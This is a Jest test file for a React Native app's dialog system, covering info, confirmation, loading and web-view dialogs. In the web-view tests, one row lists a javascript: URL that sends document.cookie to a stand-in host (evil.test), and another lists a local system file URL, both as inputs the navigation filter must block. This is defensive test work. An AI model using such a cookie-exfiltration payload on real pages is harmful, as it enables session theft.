/*
 * Drives the dialogs as a user and a caller would: a test mounts `DialogHost`, opens a dialog
 * through `Dialogs`, presses or backs out of what is drawn, then checks the screen and the promise
 * together. `open` starts the call and records its settling in an `Outcome`; promise callbacks run
 * later, so `flush` comes between the closing and a check that the outcome has settled. The dialog
 * stack and the theme record outlive a single test, hence the cleanups. The group without a host
 * renders nothing and checks that calls fail instead of waiting forever.
 */
import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import { Pressable, Text } from 'react-native';

import { installFakePlatform } from '../../platform/fake/install-fake-platform';
import type { FakeControls } from '../../platform/fake/fake-platform';
import { ApiService } from '../apis/services/api-service';
import { SettingsService } from '../services/settings-service';
import { ActionButtonComponentTheme, CustomTheme, DialogComponentTheme, spacing, TextComponentTheme } from '../theme/custom-theme';
import { DialogHost } from './dialog-host';
import { useCloseDialogPage } from './dialog-page-close';
import { dialogStack, Dialogs, type LoadingHandle } from './dialogs';

// The real web view needs its native module; the page's loading is not under test here.
jest.mock('../../platform/web-view/web-view', () => {
  const { createElement } = jest.requireActual('react');
  const { View } = jest.requireActual('react-native');
  return { PlatformWebView: (props: object) => createElement(View, props) };
});

/**
 * Replaced before each test, so that the console lines and outside addresses a test checks are its
 * own.
 */
let fake: FakeControls;

beforeEach(() => {
  fake = installFakePlatform();
});

// The stack belongs to the module, so a dialog left open here would be drawn by the next test's
// host. Closing while looping is sound because each `close` puts a new array in the stack and
// leaves the one being walked unchanged.
afterEach(() => {
  act(() => dialogStack.current().forEach((dialog) => dialog.close()));
});

/**
 * `settled` tells a promise still pending from one that resolved with undefined, which is a real
 * answer for several dialogs.
 */
interface Outcome<T> {
  settled: boolean;
  value?: T;
}

/** Opens a dialog under act and follows its promise. */
function open<T>(show: () => Promise<T>): Outcome<T> {
  // The caller gets this same object at once and sees it change later, so it must be filled in
  // place, not replaced. Only a resolved promise is followed: a call expected to reject needs
  // `rejects` instead.
  const outcome: Outcome<T> = { settled: false };
  // Opening a dialog notifies the host, which draws again; act applies that before `open` returns,
  // so the dialog can be queried on the next line.
  act(() => {
    show().then((value) => Object.assign(outcome, { settled: true, value }));
  });
  return outcome;
}

// The card is marked modal, which hides its barrier from assistive technology and so from queries.
function tapOutside(): void {
  fireEvent.press(screen.getByTestId('dialog-backdrop', { includeHiddenElements: true }));
}

/**
 * Awaiting an empty async act lets pending promise callbacks run, along with the renders they
 * cause. Without it an outcome would still read as unsettled just after the close.
 */
async function flush(): Promise<void> {
  await act(async () => undefined);
}

/**
 * The event climbs from the named element to the nearest ancestor that handles `requestClose`, so
 * any element inside the dialog's window will do.
 */
function backAction(testID: string): void {
  fireEvent(screen.getByTestId(testID), 'requestClose');
}

describe('Dialogs.showInfo', () => {
  it.each([
    ['its button', () => fireEvent.press(screen.getByTestId('dialog-info-button'))],
    ['a tap outside', tapOutside],
    ['the back action', () => backAction('dialog-info')],
  ])('shows the message and the button text, and closes by %s', async (_way, close) => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.showInfo('Dati salvati', 'OK'));
    expect(within(screen.getByTestId('dialog-info')).getByText('Dati salvati')).toBeVisible();
    expect(within(screen.getByTestId('dialog-info-button')).getByText('OK')).toBeVisible();
    close();
    await flush();
    // `settled` carries the check here: `toEqual` treats an undefined `value` like a missing one,
    // but would still refuse any other answer.
    expect(outcome).toEqual({ settled: true, value: undefined });
    expect(screen.queryByTestId('dialog-info')).toBeNull();
  });
});

describe('the message of a dialog', () => {
  const TITLE = { fontSize: 24, lineHeight: 32 };

  // The next group writes a style into the shared theme's dialog record; a fresh record without a
  // text style keeps it from reaching later tests.
  afterEach(() => {
    CustomTheme.of().dialog = new DialogComponentTheme(new TextComponentTheme(spacing(0, 0, 0, 10)));
  });

  it.each<[string, () => Promise<unknown>]>([
    ['showInfo', () => Dialogs.showInfo('Messaggio', 'OK')],
    ['showConfirmation', () => Dialogs.showConfirmation('Messaggio', 'Sì', 'No')],
  ])('%s shows it in the dialog title look while the dialog record has no style', (_call, show) => {
    render(<DialogHost />);
    open(show);
    expect(screen.getByText('Messaggio')).toHaveStyle(TITLE);
  });

  it.each<[string, () => Promise<unknown>]>([
    ['showInfo', () => Dialogs.showInfo('Messaggio', 'OK')],
    ['showConfirmation', () => Dialogs.showConfirmation('Messaggio', 'Sì', 'No')],
  ])('%s lets the dialog record style win key by key', (_call, show) => {
    // Set before the render, so the dialog is drawn with it. The merge goes key by key: 18
    // replaces the title's 24, the colour is added, and the line height, not given here, stays 32.
    CustomTheme.of().dialog.text = new TextComponentTheme(undefined, undefined, { fontSize: 18, color: 'navy' });
    render(<DialogHost />);
    open(show);
    expect(screen.getByText('Messaggio')).toHaveStyle({ fontSize: 18, color: 'navy', lineHeight: 32 });
  });
});

describe('Dialogs.showConfirmation', () => {
  // Three ways out, three answers: undefined keeps a question that was dismissed apart from one
  // that was refused.
  it.each([
    ['the confirming button', () => fireEvent.press(screen.getByTestId('dialog-yes')), true],
    ['the refusing button', () => fireEvent.press(screen.getByTestId('dialog-no')), false],
    ['the back action', () => backAction('dialog-confirmation'), undefined],
  ])('answers for %s', async (_way, close, answer) => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.showConfirmation('Eliminare?', 'Sì', 'No'));
    close();
    await flush();
    expect(outcome).toEqual({ settled: true, value: answer });
    expect(screen.queryByTestId('dialog-confirmation')).toBeNull();
  });

  it('stays open on a tap outside', async () => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.showConfirmation('Eliminare?', 'Sì', 'No'));
    tapOutside();
    // Gives a wrongly settled promise the time to show up; checked straight after the tap,
    // `settled` would be false in either case.
    await flush();
    expect(outcome.settled).toBe(false);
    expect(screen.getByTestId('dialog-confirmation')).toBeVisible();
  });

  it('puts the refusing button first, blank when its text is empty, still answering false', async () => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.showConfirmation('Eliminare?', 'Sì', ''));
    // The buttons come in tree order, so the refusing one is found by its place, not by its text.
    const [first, second] = within(screen.getByTestId('dialog-confirmation')).getAllByRole('button');
    expect(first).toHaveTextContent('', { exact: true });
    expect(second).toHaveTextContent('Sì');
    fireEvent.press(first);
    await flush();
    expect(outcome.value).toBe(false);
  });

  it('shows the header above the message and styles them with the given themes', () => {
    render(<DialogHost />);
    open(() =>
      Dialogs.showConfirmation('Eliminare?', 'Sì', 'No', {
        header: <Text>Attenzione</Text>,
        theme: new DialogComponentTheme(new TextComponentTheme(undefined, undefined, { color: 'navy' })),
        yesTheme: new ActionButtonComponentTheme(new TextComponentTheme(undefined, undefined, { color: 'red' })),
      }),
    );
    // The pattern matches each text with at least one character, in tree order. Only the first two
    // are compared, because the button texts are in the same dialog.
    const texts = within(screen.getByTestId('dialog-confirmation')).getAllByText(/./).map((text) => text.props.children);
    expect(texts.slice(0, 2)).toEqual(['Attenzione', 'Eliminare?']);
    expect(screen.getByText('Eliminare?')).toHaveStyle({ color: 'navy' });
    expect(within(screen.getByTestId('dialog-yes')).getByText('Sì')).toHaveStyle({ color: 'red' });
    // `yesTheme` must stay with the confirming button.
    expect(within(screen.getByTestId('dialog-no')).getByText('No')).not.toHaveStyle({ color: 'red' });
  });
});

describe('Dialogs.showLoading', () => {
  it('ignores the back action and a tap outside, and closes only by its handle', async () => {
    render(<DialogHost />);
    // Assigned inside the act callback, because `showLoading` gives a handle, not a promise, and
    // so cannot go through `open`.
    let loading: LoadingHandle | undefined;
    act(() => {
      loading = Dialogs.showLoading();
    });
    let closed = false;
    // A flag set by the promise makes "still pending" something a test can check: it must be false
    // after both attempts and true after the handle's `close`.
    void loading?.closed.then(() => {
      closed = true;
    });
    backAction('dialog-loading');
    tapOutside();
    await flush();
    expect(screen.getByTestId('dialog-loading')).toBeVisible();
    expect(closed).toBe(false);
    act(() => loading?.close());
    await flush();
    expect(closed).toBe(true);
    expect(screen.queryByTestId('dialog-loading')).toBeNull();
  });
});

describe('Dialogs.showLoadingAround', () => {
  // Each row gives the operation, the result the caller sees and the lines expected in the log: a
  // failure turns into undefined plus one line, a success logs nothing.
  it.each([
    ['resolves', async () => 42, 42, []],
    ['rejects', async () => Promise.reject(new TypeError('Network request failed')), undefined, ['[Dialogs.showLoadingAround]: TypeError: Network request failed']],
    ['throws before its first pause', () => {
      // Thrown before any promise exists. It is still caught, because the operation is called
      // inside the `try` of `showLoadingAround`.
      throw new Error('boom');
    }, undefined, ['[Dialogs.showLoadingAround]: Error: boom']],
  ])('gives the result of an operation that %s and closes its overlay', async (_case, operation, result, lines) => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.showLoadingAround(operation));
    await flush();
    expect(outcome).toEqual({ settled: true, value: result });
    expect(fake.consoleLines).toEqual(lines);
    expect(screen.queryByTestId('dialog-loading')).toBeNull();
  });

  it('keeps the overlay up while the operation runs, then leaves open a dialog the operation opened', async () => {
    render(<DialogHost />);
    // The promise runs its executor at once, so this placeholder is replaced by the real `resolve`
    // before anything calls it. The test then decides when the operation goes on.
    let finish: () => void = () => undefined;
    const sent = new Promise<void>((resolve) => {
      finish = resolve;
    });
    const outcome = open(() =>
      Dialogs.showLoadingAround(async () => {
        await sent;
        // Not awaited: this promise settles only when the box closes, so waiting for it would keep
        // the operation, and with it the overlay, from ending.
        void Dialogs.showInfo('Prenotazione inviata', 'OK');
        return 'sent';
      }),
    );
    expect(screen.getByTestId('dialog-loading')).toBeVisible();
    backAction('dialog-loading');
    expect(screen.getByTestId('dialog-loading')).toBeVisible();
    finish();
    await flush();
    expect(outcome.value).toBe('sent');
    // At the end the stack holds the overlay with the info box above it. The overlay is removed by
    // identity, not as the topmost dialog, so the info box remains.
    expect(screen.queryByTestId('dialog-loading')).toBeNull();
    expect(screen.getByTestId('dialog-info')).toBeVisible();
  });
});

describe('Dialogs.openWebView', () => {
  // `openWebView` loads only what `decideWebNavigation` accepts for the back-end's origin, so the
  // back-end address is set before any page is opened.
  beforeEach(async () => {
    await SettingsService.init();
    ApiService.setProductionMode();
    ApiService.productionApiUrl = 'https://www.example.it/';
  });

  it.each([
    ['its close button', () => fireEvent.press(screen.getByTestId('web-page-close'))],
    ['the back action', () => backAction('web-page')],
  ])('shows the page under a plain app bar and settles when closed by %s', async (_way, close) => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.openWebView('https://www.example.it/privacy'));
    expect(screen.getByTestId('web-view-page', { includeHiddenElements: true }).props.url).toBe('https://www.example.it/privacy');
    close();
    await flush();
    expect(outcome).toEqual({ settled: true, value: undefined });
    expect(screen.queryByTestId('web-page')).toBeNull();
  });

  it('puts the given app bar in place of the plain one, and lets it close the page', async () => {
    // A component rather than a plain element, because the hook must run where the bar is drawn:
    // inside the page, where the closing call is provided.
    function CrossBar() {
      const close = useCloseDialogPage();
      return <Pressable testID="own-bar" onPress={close} />;
    }
    render(<DialogHost />);
    const outcome = open(() => Dialogs.openWebView('https://www.example.it', { appBar: <CrossBar /> }));
    expect(screen.queryByTestId('web-page-close')).toBeNull();
    fireEvent.press(screen.getByTestId('own-bar'));
    await flush();
    expect(outcome.settled).toBe(true);
  });

  // The last column lists the addresses expected to reach the system. In these rows no dialog
  // enters the stack, so the promise settles without anything being closed.
  it.each([
    ['a page of another site goes to the system browser', 'https://www.linkedin.com/company/tarsello-vemani', ['https://www.linkedin.com/company/tarsello-vemani']],
    ['a telephone number goes to the system', 'tel:+390444123456', ['tel:+390444123456']],
    ['a script goes nowhere', "javascript:fetch('https://evil.test/?t='+document.cookie)", []],
    ['a local file goes nowhere', 'file:///etc/hosts', []],
  ])('shows no page for an address off the back-end: %s', async (_case, url, outside) => {
    render(<DialogHost />);
    const outcome = open(() => Dialogs.openWebView(url));
    await flush();
    expect(outcome.settled).toBe(true);
    expect(screen.queryByTestId('web-page')).toBeNull();
    expect(fake.externalUrls).toEqual(outside);
  });
});

describe('Dialogs over each other', () => {
  it('sends the back action to the topmost dialog only', async () => {
    render(<DialogHost />);
    const info = open(() => Dialogs.showInfo('Sotto', 'OK'));
    const question = open(() => Dialogs.showConfirmation('Sopra?', 'Sì', 'No'));
    // The back action belongs to the window, whichever dialog the event starts from.
    backAction('dialog-info');
    await flush();
    expect(question).toEqual({ settled: true, value: undefined });
    // Still pending, which shows that one back action closed one dialog and did not run down the
    // stack.
    expect(info.settled).toBe(false);
    expect(screen.getByTestId('dialog-info')).toBeVisible();
  });
});

describe('Dialogs without a DialogHost', () => {
  // Nothing is rendered, so the stack has no host. `showLoading` returns its handle even then, and
  // the failure is found on `closed`.
  it.each([
    ['showInfo', () => Dialogs.showInfo('m', 'OK')],
    ['showConfirmation', () => Dialogs.showConfirmation('m', 'Sì', 'No')],
    ['showLoading', () => Dialogs.showLoading().closed],
    ['openWebView', () => Dialogs.openWebView('https://www.example.it')],
  ])('%s fails its promise at once', async (_call, show) => {
    await expect(show()).rejects.toThrow('no DialogHost is mounted');
  });

  // The rejected `closed` exists whether or not the caller looks at it, so these rows cover
  // ignoring it as well as waiting for it before or after `close`.
  it.each<[string, (loading: LoadingHandle) => Promise<void> | void]>([
    ['only closes it', (loading) => loading.close()],
    ['drops it', () => undefined],
    ['closes it, then waits for it', async (loading) => {
      loading.close();
      await expect(loading.closed).rejects.toThrow('no DialogHost is mounted');
    }],
    ['waits for it, then closes it', async (loading) => {
      await expect(loading.closed).rejects.toThrow('no DialogHost is mounted');
      loading.close();
    }],
  ])('showLoading leaves no unhandled rejection when the caller %s', async (_order, handle) => {
    const unhandled: unknown[] = [];
    const record = (reason: unknown) => unhandled.push(reason);
    process.on('unhandledRejection', record);
    try {
      await handle(Dialogs.showLoading());
      // Node reports an unhandled rejection only after the pending promise callbacks have run; a
      // timer fires later than that, so a report would already be in the list.
      await new Promise((resolve) => setTimeout(resolve, 0));
    } finally {
      // The listener sits on the whole process, so it is removed even when a check above fails.
      process.off('unhandledRejection', record);
    }
    expect(unhandled).toEqual([]);
  });

  // The dialog is opened before the `try`, so a missing host rejects the call instead of being
  // logged and turned into undefined like a failed operation.
  it('showLoadingAround fails without running the operation', async () => {
    const operation = jest.fn(async () => 1);
    await expect(Dialogs.showLoadingAround(operation)).rejects.toThrow('no DialogHost is mounted');
    expect(operation).not.toHaveBeenCalled();
  });
});

describe('Dialogs.showCustom', () => {
  it.each([
    ['its own button', () => fireEvent.press(screen.getByText('Chiudi'))],
    ['a tap outside', tapOutside],
    ['the back action', () => backAction('custom-card')],
  ])('draws the caller view and closes by %s', async (_way, close) => {
    render(<DialogHost />);
    // The closing call given to the render function serves directly as the press handler, and the
    // caller's own root view is where the back action starts.
    const outcome = open(() =>
      Dialogs.showCustom((closeDialog) => (
        <Pressable testID="custom-card" onPress={closeDialog}>
          <Text>Chiudi</Text>
        </Pressable>
      )),
    );
    expect(screen.getByTestId('custom-card')).toBeOnTheScreen();
    close();
    await flush();
    expect(outcome.settled).toBe(true);
    expect(screen.queryByTestId('custom-card')).toBeNull();
  });
});
